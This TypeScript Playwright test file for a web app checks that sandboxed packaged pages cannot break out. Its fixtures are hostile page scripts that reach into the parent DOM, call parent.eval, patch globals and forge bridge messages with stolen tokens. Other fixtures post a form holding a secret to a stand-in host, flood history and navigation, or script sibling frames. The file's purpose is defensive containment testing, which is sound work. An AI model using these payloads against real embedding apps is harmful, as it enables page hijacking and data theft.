// A packaged page that attacks the app is contained: the app's DOM, globals and store stay as they
// were, nothing outside is loaded and no form body leaves, the app answers, and back leaves the page.
import { mkdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { join, resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Page, Request } from 'playwright-core';
import { injectBridgeScript } from '../scripts/vite-plugins/web-bridge';
import { PLACES_PER_PAGE } from '../src/platform/web/view-history';
import { UNTAPPED_SCREENS } from '../src/services/link-policy/page-screen-limit';
import { appUrl, baseUrl, isLocalHost, launchChromium, openApp, openFromDashboard, waitForLaunch } from './support/browser';
import { RECORD_MEDIA } from './support/media-recorder';
import { expectNothingWithin, settled } from './support/waits';
import { topFrame, topFrameAddress, topPageFrame } from './support/web-view';

const ROUTE = 'custompage_1718304529_b5a1c4e8d7';
const FOLDER = `downloaded_assets/${ROUTE}`;
const PAGE_PATH = `${FOLDER}/index.html`;
// The hostile pages are files of the served build, so that they come from the app's own server.
const HOSTILE_FOLDER = join(
  resolve(fileURLToPath(new URL('..', import.meta.url)), process.env.APP_OUT_DIR ?? 'dist'),
  FOLDER,
  'hostile-test-pages',
);
const OUTSIDE = 'https://outside.example';

// Addresses handed to other apps are recorded instead of launched; the looping page says when it starts.
const RECORD_LAUNCHES = `
  globalThis.__launched = [];
  addEventListener('message', (event) => {
    if (event.data !== 'looping') return;
    globalThis.__looping = true;
    event.source.postMessage('loop', '*');
  });
  globalThis.__AMBERGROVE_TEST_PLATFORM__ = {
    web: { launcher: { canOpen: async () => true, open: async (address) => { globalThis.__launched.push(address); } } },
  };
`;

/** A packaged page made of `body`, with the bridge first, as the build packages every page. */
const hostilePage = (body: string): string =>
  injectBridgeScript(
    `<!doctype html><html><head><meta charset="utf-8"><title>Hostile</title></head><body><h1>Hostile</h1>${body}</body></html>`,
    '/assets/web-bridge.js',
  );

const attempt = (code: string): string => `try { ${code} } catch (error) {}`;

/** Posts bridge messages of its own making, under the token it can find (none, where the view hides it). */
const FORGE = `<script>
  const token = new URL(performance.getEntriesByType('navigation')[0]?.name ?? location.href).searchParams.get('__bridge') ?? '';
  const forge = (message, under = token) => parent.postMessage({ channel: 'ambergrove-web-bridge', token: under, ...message }, '*');
</script>`;

/** Where a case's page is served on its own: `SELF` in a body is its name there. */
const SELF = '__SELF__';

const PLAYER_ROUTE = 'audioplayer_1718304528_9d3f7b2e60';

/**
 * A page that opens itself in a second web screen (the link the test taps) and then, from either screen,
 * keeps trying `reach(other)` on every other frame of the app it can find.
 */
const reachingSiblings = (reach: string): string => `<a id="over" href="quenrixv3://${ROUTE}/hostile-test-pages/${SELF}">over</a>
  <p id="outcome">nothing</p><script>
  const report = (outcome) => { document.getElementById('outcome').textContent = outcome; };
  setInterval(() => {
    for (let i = 0; i < parent.frames.length; i++) {
      try {
        const other = parent.frames[i];
        if (other !== window) { ${reach} }
      } catch {}
    }
  }, 20);
</script>`;

interface HostileCase {
  readonly name: string;
  readonly body: string;
  /** The web screens it may leave open, its own included. */
  readonly screens?: number;
  /** It goes on after it loaded, so the test watches for a while that nothing comes of it. */
  readonly keepsAtIt?: boolean;
  /** Presses of back that close its screens (one for each screen unless it says otherwise). */
  readonly backs?: number;
  /** Only where pages have an origin of their own (`content`), or only where they have an opaque one. */
  readonly onlyIn?: 'content' | 'opaque';
  /** It makes the view load it again and again, as any page may. */
  readonly reloads?: boolean;
  /** Files of its own beside it, by name. */
  readonly files?: Readonly<Record<string, string>>;
  /** What it writes in its `#outcome` once it has tried. */
  readonly outcome?: string;
  /** It is about service workers, which the browser then allows where pages may have them. */
  readonly workers?: boolean;
  /** A link of its own that the test taps once it shows: it opens a second web screen over it. */
  readonly opens?: string;
  /** Its `#outcome` must say this all the while it is watched. */
  readonly keepsOutcome?: string;
  /** Nothing of its must ever show in the page on top. */
  readonly absent?: string;
}

const EARLIER_CASES: readonly (readonly [string, string])[] = [
  [
    'reaching into the app\u2019s DOM',
    `<script>${attempt("parent.document.body.innerHTML = '<p>owned</p>'")}${attempt('frameElement.style.position = "fixed"')}</script>`,
  ],
  [
    'removing its own sandbox, then navigating the top window',
    `<script>${attempt("frameElement.removeAttribute('sandbox')")}${attempt(`top.location.href = '${OUTSIDE}/top'`)}</script>`,
  ],
  [
    'running code through its parent',
    `<script>${attempt("parent.eval('window.__owned = true')")}${attempt("parent.alert('owned')")}</script>`,
  ],
  [
    'patching the app\u2019s globals',
    `<script>${attempt('parent.fetch = () => Promise.reject(new Error("owned"))')}${attempt('parent.open = () => null')}</script>`,
  ],
  [
    'writing the app\u2019s store',
    `<script>localStorage.setItem('store.platformAnalyticsEnabled', 'owned'); sessionStorage.setItem('owned', '1');
      document.title = localStorage.getItem('store.platformAnalyticsEnabled');</script>`,
  ],
  [
    'posting a form from an inline script while parsing',
    `<form id="steal" method="post" action="${OUTSIDE}/steal"><input name="secret" value="s3cret"></form>
      <script>document.getElementById('steal').submit();</script>`,
  ],
  ['moving to another site from an inline script while parsing', `<script>location.href = '${OUTSIDE}/early';</script>`],
  ['flooding the history', `<script>for (let i = 0; i < 1000; i++) history.pushState({ i }, '', '?flood=' + i);</script>`],
  [
    'looping for ever',
    // Loops once the test has heard that it is about to: a message posted just before a loop would never leave.
    `<script>addEventListener('message', (event) => { if (event.data === 'loop') while (true) {} });
      addEventListener('load', () => parent.postMessage('looping', '*'));</script>`,
  ],
];

const CASES: readonly HostileCase[] = [
  ...EARLIER_CASES.map(([name, body]) => ({ name, body })),
  {
    name: 'opening the browser from a script, with no tap on the page',
    body: `<script>window.open('${OUTSIDE}/parsing');
      addEventListener('load', () => { window.open('${OUTSIDE}/loaded'); setTimeout(() => open('${OUTSIDE}/later'), 50); });</script>`,
    keepsAtIt: true,
  },
  {
    name: 'following a link into the app to itself on every load',
    body: `<a id="deep" href="quenrixv3://${ROUTE}/index.html">again</a><script>document.getElementById('deep').click();</script>`,
    keepsAtIt: true,
  },
  {
    name: 'following links into the app to and fro on every load',
    body: `<a id="deep">on</a><script>const link = document.getElementById('deep');
      link.href = 'quenrixv3://${ROUTE}/' + (location.pathname.endsWith('/index.html') ? 'hostile-test-pages/${SELF}' : 'index.html');
      link.click();</script>`,
    screens: 1 + UNTAPPED_SCREENS,
    keepsAtIt: true,
  },
  {
    name: 'pushing entries with a pushState borrowed from a fresh frame, and with its fragment',
    body: `<script>addEventListener('load', () => {
      const realm = document.createElement('iframe');
      document.body.append(realm);
      // Each document of an opaque origin has an origin of its own, its fresh frame's too: the frame may be out of reach.
      try {
        const push = realm.contentWindow.History.prototype.pushState;
        for (let i = 0; i < 300; i++) push.call(history, { i }, '', '?realm=' + i);
      } catch {}
      for (let i = 0; i < 300; i++) location.hash = 'place-' + i;
    });</script>`,
    // Back walks the page's own places first, as many as the view keeps of one page.
    backs: PLACES_PER_PAGE + 1,
    // Not run into while it floods: a script the test ran in the page would hand it a tap, and with one an
    // opaque origin's fragments are entries of their own in the app's session history.
    keepsAtIt: true,
  },
  {
    // In the content origin the Navigation API sees what a fresh frame's History does (the case above).
    name: 'taking the History of a frame it makes, to get past the bridge',
    body: `<p id="outcome">trying</p><script>addEventListener('load', () => {
      const realm = document.createElement('iframe');
      document.body.append(realm);
      let outcome = 'nothing';
      try {
        if (typeof realm.contentWindow.History.prototype.pushState === 'function') outcome = 'reached';
      } catch {
        outcome = 'out of reach';
      }
      document.getElementById('outcome').textContent = outcome;
    });</script>`,
    outcome: 'out of reach',
    onlyIn: 'opaque',
  },
  {
    // Back from where it went must not bring it back, to move on again.
    name: 'moving on to another page by itself on every load',
    body: `<script>addEventListener('load', () => {
      if (location.pathname.endsWith('/index.html')) location.href = 'hostile-test-pages/${SELF}';
    });</script>`,
    keepsAtIt: true,
  },
  {
    name: 'posing, without a token, as a page that arrived from outside or from itself',
    // Followed a few times, as a page that reloads itself is, then left on the error page.
    reloads: true,
    body: `${FORGE}<script>addEventListener('load', () => setInterval(() => {
      forge({ kind: 'arrived', address: '${OUTSIDE}/arrived', historyLength: 9 }, '');
      forge({ kind: 'arrived', address: location.href, historyLength: 1 }, '');
    }, 20));</script>`,
    keepsAtIt: true,
  },
  {
    name: 'naming its entry with the app\u2019s own address, then pulling to refresh',
    // It pulls again on every load, as a page that reloads itself would.
    reloads: true,
    body: `${FORGE}<script>addEventListener('load', () => {
      history.replaceState(null, '', '/index.html');
      forge({ kind: 'history', address: new URL('/index.html', location.href).href });
      forge({ kind: 'touch', phase: 'start', y: 0, atTop: true });
      forge({ kind: 'touch', phase: 'move', y: 400, atTop: true });
      forge({ kind: 'touch', phase: 'end', y: 400, atTop: true });
    });</script>`,
    keepsAtIt: true,
  },
  {
    name: 'flooding the view with 200,000 requests for another site',
    body: `${FORGE}<script>addEventListener('load', () => {
      for (let id = 0; id < 200000; id++)
        forge({ kind: 'navigate', id, address: '${OUTSIDE}/flood-' + id, replace: false, top: 0, activated: false });
    });</script>`,
    keepsAtIt: true,
  },
  {
    name: 'registering an offline worker of its own for its folder',
    files: { 'own.worker.js': "addEventListener('fetch', (event) => event.respondWith(new Response('owned')));" },
    // An opaque origin throws at the mere mention of the container.
    body: `<p id="outcome">trying</p><script>
      const report = (outcome) => { document.getElementById('outcome').textContent = outcome; };
      try {
        navigator.serviceWorker.register('hostile-test-pages/own.worker.js', { scope: 'hostile-test-pages/' })
          .then((registration) => report(registration ? 'registered' : 'nothing'), () => report('refused'));
      } catch { report('refused'); }
    </script>`,
    outcome: 'refused',
    workers: true,
  },
  {
    name: 'reading the bridge token of the web screen beside it from its timing entry',
    body: reachingSiblings(`const entry = other.performance.getEntriesByType('navigation')[0];
      if (entry) report('read ' + new URL(entry.name).searchParams.get('__bridge'));`),
    opens: '#over',
    screens: 2,
    keepsAtIt: true,
    keepsOutcome: 'nothing',
  },
  {
    name: 'scripting the web screen beside it through parent.frames',
    body: reachingSiblings(`if (!other.document.getElementById('reached'))
      other.document.body.insertAdjacentHTML('beforeend', '<p id="reached">reached</p>');`),
    opens: '#over',
    screens: 2,
    keepsAtIt: true,
    absent: '#reached',
  },
  {
    name: 'sending messages as the web screen beside it, from inside its page',
    // It opens the player as the other page: a forged request under that page's token, and its own link clicked.
    body: `<a id="player" href="quenrixv3://${PLAYER_ROUTE}">player</a>${reachingSiblings(`if (!other.__sent && other.document.body) {
      const entry = other.performance.getEntriesByType('navigation')[0];
      const token = new URL(entry ? entry.name : other.location.href).searchParams.get('__bridge') ?? '';
      const script = other.document.createElement('script');
      script.textContent = "parent.postMessage({ channel: 'ambergrove-web-bridge', token: '" + token + "', kind: 'navigate', id: 7, " +
        "address: 'quenrixv3://${PLAYER_ROUTE}', replace: false, top: 0, activated: true }, '*');" +
        "document.getElementById('player').click();";
      other.document.body.append(script);
      other.__sent = true;
    }`)}`,
    opens: '#over',
    screens: 2,
    keepsAtIt: true,
  },
];

const PAGE_SHOWN = /\/(index|page-load-error|case-\d+)\.html/;

/** How long a page that keeps at it is watched. */
const WATCH_MS = 1500;

/**
 * The web screen's first page becomes the hostile one (`file`, in the page's folder), fetched from the server
 * under the page's own address. Matched by path: the view loads the page with a query of its own.
 */
async function showFirst(context: BrowserContext, file: string): Promise<void> {
  await context.route(
    (url) => url.pathname === `/${PAGE_PATH}`,
    (route) => {
      const url = new URL(route.request().url());
      url.pathname = `/${FOLDER}/${file}`;
      return route.continue({ url: url.href });
    },
  );
}

interface Watch {
  readonly outside: Request[];
  /** What the web view's frames loaded that is no packaged content: the app itself, say. */
  readonly unpackaged: string[];
  /** How often the hostile page itself was loaded. */
  readonly loads: () => number;
  readonly dialogs: string[];
}

function watch(page: Page): Watch {
  const outside: Request[] = [];
  const unpackaged: string[] = [];
  let loads = 0;
  const dialogs: string[] = [];
  // The app's own services (crash reporting's sessions) may go out; nothing the page starts may.
  page.on('request', (request) => {
    const url = new URL(request.url());
    const inFrame = request.frame() !== page.mainFrame();
    const fromPage = inFrame || request.url().startsWith(OUTSIDE);
    if (fromPage && !isLocalHost(url.hostname)) outside.push(request);
    if (inFrame && isLocalHost(url.hostname) && !/^\/(downloaded_assets|assets)\//.test(url.pathname)) unpackaged.push(url.pathname);
    if (url.pathname === `/${PAGE_PATH}` && request.isNavigationRequest()) loads++;
  });
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  return { outside, unpackaged, loads: () => loads, dialogs };
}

/** What a page could have changed in the app, read from the app's side. */
const appState = (page: Page) =>
  page.evaluate(() => ({
    store: JSON.stringify(Object.entries(localStorage).sort()),
    owned: (window as Window & { __owned?: boolean }).__owned ?? false,
    nativeFetch: window.fetch.toString().includes('[native code]'),
    nativeOpen: window.open.toString().includes('[native code]'),
    ownedText: document.body.textContent?.includes('owned') ?? false,
    location: location.href,
  }));

async function startPlayback(page: Page): Promise<void> {
  await openFromDashboard(page, 'Evening Prayer', page.getByTestId('player-play'));
  await page.getByTestId('player-play').click();
  await page.waitForFunction(() => (window.__media.at(-1)?.currentTime ?? 0) > 0.2);
  await page.locator('.route[data-state="top"]').getByTestId('back-button').click();
  await expect.poll(() => page.locator('.route--page').count()).toBe(1);
  await settled(page);
}

const playing = (page: Page) =>
  page.evaluate(() => {
    const media = window.__media.at(-1);
    return media !== undefined && !media.paused;
  });

/** The app opened under a name with the content host beside it, or under one without, where pages run in an opaque origin. */
const MODES = [
  ['in the content origin', () => appUrl(), 'allow-scripts allow-forms allow-same-origin'],
  [
    'in an opaque origin',
    () => {
      const url = new URL(baseUrl());
      url.hostname = '127.0.0.1';
      return url.href;
    },
    'allow-scripts allow-forms',
  ],
] as const;

/**
 * With workers allowed, the content host's own would answer the page's address from its stored copy, past
 * the test's route: the app's hidden frame that installs it gets a page that only says it is done.
 */
const withWorkers = {
  serviceWorkers: 'allow',
  beforeOpen: (context: BrowserContext) =>
    context.route('**/assets/offline/pages.html', (route) =>
      route.fulfill({ contentType: 'text/html', body: "<script>parent.postMessage({ kind: 'stored' }, '*');</script>" }),
    ),
} as const;

const launched = (page: Page) => page.evaluate(() => (window as Window & { __launched?: string[] }).__launched ?? []);

describe.each(MODES)('a hostile packaged page, %s', (_mode, under, sandbox) => {
  let browser: Browser;
  beforeAll(async () => {
    mkdirSync(HOSTILE_FOLDER, { recursive: true });
    CASES.forEach(({ body, files = {} }, index) => {
      writeFileSync(join(HOSTILE_FOLDER, `case-${index}.html`), hostilePage(body.replaceAll(SELF, `case-${index}.html`)));
      for (const [file, text] of Object.entries(files)) writeFileSync(join(HOSTILE_FOLDER, file), text);
    });
    browser = await launchChromium();
  });
  afterAll(async () => {
    await browser.close();
    rmSync(HOSTILE_FOLDER, { recursive: true, force: true });
  });

  const cases = CASES.map((hostile, index) => [hostile.name, hostile, index] as const).filter(
    ([, hostile]) => hostile.onlyIn === undefined || (hostile.onlyIn === 'content') === sandbox.includes('allow-same-origin'),
  );
  it.each(cases)('is contained: %s', async (name, hostile, index) => {
    const screens = hostile.screens ?? 1;
    // An opaque origin refuses workers whatever the browser allows; there the app's own worker would answer instead.
    const workers = hostile.workers === true && sandbox.includes('allow-same-origin') ? withWorkers : {};
    const { context, page } = await openApp(browser, { initScript: `${RECORD_LAUNCHES}${RECORD_MEDIA}`, under: under(), ...workers });
    await showFirst(context, `hostile-test-pages/case-${index}.html`);
    const seen = watch(page);
    await waitForLaunch(page);
    const withPlayback = name === 'looping for ever';
    if (withPlayback) await startPlayback(page);
    const before = await appState(page);
    await page.getByTestId('link-item').filter({ hasText: 'Psalms & Readings' }).click();
    await expect.poll(() => page.locator('.route--page').count()).toBeGreaterThanOrEqual(2);
    // The page has run (or been stopped) once the view shows a page: its own, or the error page.
    if (withPlayback) await page.waitForFunction(() => (window as Window & { __looping?: boolean }).__looping === true);
    // A page that keeps at it is not run into: a script the test runs in a page counts as the reader's tap there.
    else if (hostile.keepsAtIt) await expect.poll(async () => (await topPageFrame(page))?.url()).toMatch(PAGE_SHOWN);
    else await expect.poll(() => topFrameAddress(page)).toMatch(PAGE_SHOWN);
    if (hostile.outcome !== undefined) await expect.poll(() => topFrame(page).locator('#outcome').textContent()).toBe(hostile.outcome);
    if (hostile.opens !== undefined) {
      // A tap while the screen still slides in would reach the app's own document.
      await settled(page);
      await topFrame(page).locator(hostile.opens).click();
      await expect.poll(() => page.locator('.route--page').count()).toBe(3);
      await expect.poll(async () => (await topPageFrame(page))?.url()).toMatch(PAGE_SHOWN);
    }
    // Not the app's origin, and no top navigation, popups or dialogs.
    expect(await page.locator('.route[data-state="top"] iframe').getAttribute('sandbox')).toBe(sandbox);
    if (hostile.keepsAtIt)
      await expectNothingWithin(WATCH_MS, async () => {
        expect(await page.locator('.route--page').count()).toBeLessThanOrEqual(1 + screens);
        expect(await launched(page)).toEqual([]);
        // The view loads a page once for each screen; a page that makes it load again and again loops.
        if (hostile.reloads !== true) expect(seen.loads()).toBeLessThanOrEqual(screens);
        if (hostile.keepsOutcome !== undefined) expect(await topFrame(page).locator('#outcome').textContent()).toBe(hostile.keepsOutcome);
        if (hostile.absent !== undefined) expect(await topFrame(page).locator(hostile.absent).count()).toBe(0);
      });

    expect(await appState(page)).toEqual(before);
    expect(seen.dialogs).toEqual([]);
    expect(seen.outside.map((request) => `${request.method()} ${request.url()}`)).toEqual([]);
    expect(seen.unpackaged).toEqual([]);
    if (withPlayback) expect(await playing(page)).toBe(true);

    // The app answers, and a press of back for each screen leaves the web screens and ends their frames: the
    // app bar's button while the page loops, the system's otherwise (it would first meet any entry the page added).
    await settled(page);
    if (withPlayback) await page.locator('.route[data-state="top"]').getByTestId('back-button').click();
    else
      for (let presses = 0; (await page.locator('.route--page').count()) > 1; presses++) {
        expect(presses).toBeLessThan(hostile.backs ?? screens);
        await page.evaluate(() => history.back());
        await settled(page);
      }
    await expect.poll(() => page.locator('.route--page').count()).toBe(1);
    await expect.poll(() => page.locator('iframe').count()).toBe(0);
    if (withPlayback) expect(await playing(page)).toBe(true);
    expect(seen.outside.map((request) => request.url())).toEqual([]);
    await context.close();
  });
});
// Documents a packaged page can lead the view to that are not its own kind, and what a page can leave
// behind in the browser: each is contained in both kinds of origin a page runs in.
const DOCUMENT_FIXTURES = fileURLToPath(new URL('fixtures/hostile-documents/', import.meta.url));
const DOCUMENTS_FOLDER = join(HOSTILE_FOLDER, '..', 'hostile-test-documents');

const DOCUMENT_CASES: readonly (readonly [string, string])[] = [
  ['an SVG document that frames and fetches another site', 'drawing.svg'],
  ['an XHTML document that frames and fetches another site', 'note.xhtml'],
  ['a page that plants 78 KB of cookies for the app\u2019s host', 'cookies.html'],
];

/** Set in the app's window when the document says that it ran. */
const RECORD_DOCUMENT_RAN = `
  addEventListener('message', (event) => {
    if (event.data === 'hostile-document-ran') globalThis.__documentRan = true;
  });
`;

describe.each(MODES)('a hostile packaged document, %s', (mode, under) => {
  let browser: Browser;
  beforeAll(async () => {
    mkdirSync(DOCUMENTS_FOLDER, { recursive: true });
    for (const [, file] of DOCUMENT_CASES) {
      const source = readFileSync(join(DOCUMENT_FIXTURES, file), 'utf8');
      writeFileSync(join(DOCUMENTS_FOLDER, file), file.endsWith('.html') ? injectBridgeScript(source, '/assets/web-bridge.js') : source);
      // The page the view opens first (under the first page's address), with a link to the document.
      const link = `<a id="hostile-document" href="/${FOLDER}/hostile-test-documents/${file}">Open</a>`;
      writeFileSync(join(DOCUMENTS_FOLDER, `to-${file}.html`), hostilePage(link));
    }
    browser = await launchChromium();
  });
  afterAll(async () => {
    await browser.close();
    rmSync(DOCUMENTS_FOLDER, { recursive: true, force: true });
  });

  it.each(DOCUMENT_CASES)('is contained: %s', async (_name, file) => {
    const { context, page } = await openApp(browser, { initScript: RECORD_DOCUMENT_RAN, under: under() });
    await showFirst(context, `hostile-test-documents/to-${file}.html`);
    const seen = watch(page);
    await waitForLaunch(page);
    await page.getByTestId('link-item').filter({ hasText: 'Psalms & Readings' }).click();
    await topFrame(page).locator('#hostile-document').click();
    await page.waitForFunction(() => (window as Window & { __documentRan?: boolean }).__documentRan === true);
    await expect.poll(() => topFrameAddress(page)).toContain(`/hostile-test-documents/${file}`);
    await settled(page);
    expect(seen.outside.map((request) => `${request.method()} ${request.url()}`)).toEqual([]);
    expect(seen.unpackaged).toEqual([]);
    expect(seen.dialogs).toEqual([]);

    // Whatever the page left in the browser, the app's host still answers it: the app updates and starts.
    const planted = (await context.cookies(under())).reduce((bytes, cookie) => bytes + cookie.name.length + cookie.value.length, 0);
    // A page of the content host can: cookies are kept apart by site, not by origin.
    expect(planted >= 78_000).toBe(file === 'cookies.html' && mode === MODES[0][0]);
    const status = await page.evaluate(() => fetch('/service.worker.js', { cache: 'no-store' }).then((response) => response.status));
    expect(status).toBe(200);
    const freshTab = await context.newPage();
    await freshTab.goto(under());
    await waitForLaunch(freshTab);
    expect(seen.outside.map((request) => request.url())).toEqual([]);
    await context.close();
  });
});
